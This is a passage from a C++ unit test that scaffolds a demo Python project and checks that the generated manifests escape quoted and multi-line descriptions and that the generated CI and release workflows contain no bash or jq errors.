      {"pypi", "py-demo",
       {{"/usr/bin/python3", "-m", "unittest", "discover", "-s", "tests", "-t", "."},
        {"/usr/bin/python3", "-m", "py_demo", "--version"}}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.registry);
    const fs::path dir = box.root() / c.folder;
    // The description carries quotes and a CR LF, and --cli adds the command line that the
    // --version calls need. A text copied into a manifest unescaped would show up when the tools
    // read it.
    const Json result = run_ok({"scaffold", "--dir", dir.string(), "--registry", c.registry, "--cli", "--description",
                                "Greets \"you\"\r\nkindly", "--repo-url", "https://github.com/acme/demo.git"},
                               box.root());
    const Json& created = result["data"]["created"];
    EXPECT_EQ(std::count(created.begin(), created.end(), ".github/workflows/ci.yml"), 1);
    EXPECT_EQ(std::count(created.begin(), created.end(), ".github/workflows/release.yml"), 1);
    EXPECT_EQ(result["data"]["project"]["repo_url"], "https://github.com/acme/demo");
    EXPECT_EQ(result["data"]["project"]["author"], "Ann \"A\" O'Neil <ann@example.com>");
    for (const auto& command : c.commands) succeeds(dir, command);
    for (const char* workflow : {"ci.yml", "release.yml"}) {
      const Json shape = test::inspect_workflow(test::read_file(dir / ".github" / "workflows" / workflow));
      // An empty list is expected, not a missing one: the inspection reports errors in the
      // workflow's bash and jq parts separately, and both have to be empty.
      EXPECT_EQ(shape["bash_errors"], Json::array()) << workflow;
      EXPECT_EQ(shape["jq_errors"], Json::array()) << workflow;
    }
  }
}

}  // namespace
}  // namespace kest
